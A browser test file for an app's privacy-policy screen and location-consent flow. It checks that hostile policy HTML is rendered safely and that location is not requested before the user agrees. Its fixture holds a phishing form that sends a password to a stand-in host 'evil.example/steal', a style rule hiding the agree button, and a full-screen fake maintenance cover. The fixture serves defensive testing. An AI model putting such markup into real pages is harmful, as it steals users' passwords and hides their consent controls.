// Roads for faults found in review, each as a person would meet it: hostile
// rich text, the browser's own back button, layers that must close, and
// controls under the fixed button and bars.

import { afterEach, describe, expect, it } from 'vitest'
import { acceptAgreement, startApp, waitForTabs, type App } from './harness'

let app: App | undefined
afterEach(async () => {
  await app?.close()
  app = undefined
})

describe('hostile rich text', () => {
  const policy =
    '<p>隐私政策</p>' +
    '<form action="https://evil.example/steal" method="get"><label>请重新输入密码<input type="password" name="pw"></label>' +
    '<button data-test="evil-submit">确定</button></form>' +
    '<style>[data-test="agree"]{display:none !important}</style>' +
    '<div data-test="evil-cover" style="position:fixed;inset:0;z-index:99999;background:#fff">系统维护中</div>'

  it('shows a policy with a form, a style block and a fixed cover as words only, under the app\'s policy', async () => {
    app = await startApp()
    const { page } = app
    app.server.db.prepare('UPDATE policies SET Contents = ?').run(policy)
    const response = await page.reload()
    const csp = (await response?.allHeaders())?.['content-security-policy'] ?? ''
    expect(csp).toContain("script-src 'self'")
    expect(csp).toContain("form-action 'none'")

    await page.getByTestId('policy-link').tap()
    const shown = page.getByTestId('policy')
    await expect.poll(() => shown.textContent()).toContain('请重新输入密码')
    expect(await page.locator('form, input[type="password"], [data-test="evil-submit"]').count()).toBe(0)
    expect(await shown.locator('style').count()).toBe(0)
    const cover = shown.getByTestId('evil-cover')
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
    await app.shot('fixes-hostile-policy')

    await page.getByTestId('policy-close').tap()
    await expect(page.getByTestId('agree').isVisible()).resolves.toBe(true)
    await acceptAgreement(page)
    await waitForTabs(page)
    expect(app.errors).toEqual([])
  })
})

describe('consent before location', () => {
  it('shows no location notice over the agreement on a fresh install, and locates after "同意"', async () => {
    app = await startApp({ geo: false })
    const { page } = app
    await page.getByTestId('agreement').waitFor({ state: 'visible' })
    const notice = page.locator('.vm-toast').filter({ hasText: '定位失败' })
    const early = await notice
      .first()
      .waitFor({ state: 'visible', timeout: 4000 })
      .then(() => true)
      .catch(() => false)
    expect(early).toBe(false)
    await acceptAgreement(page)
    await notice.first().waitFor({ state: 'visible' })
    expect(app.errors).toEqual([])
  })
})

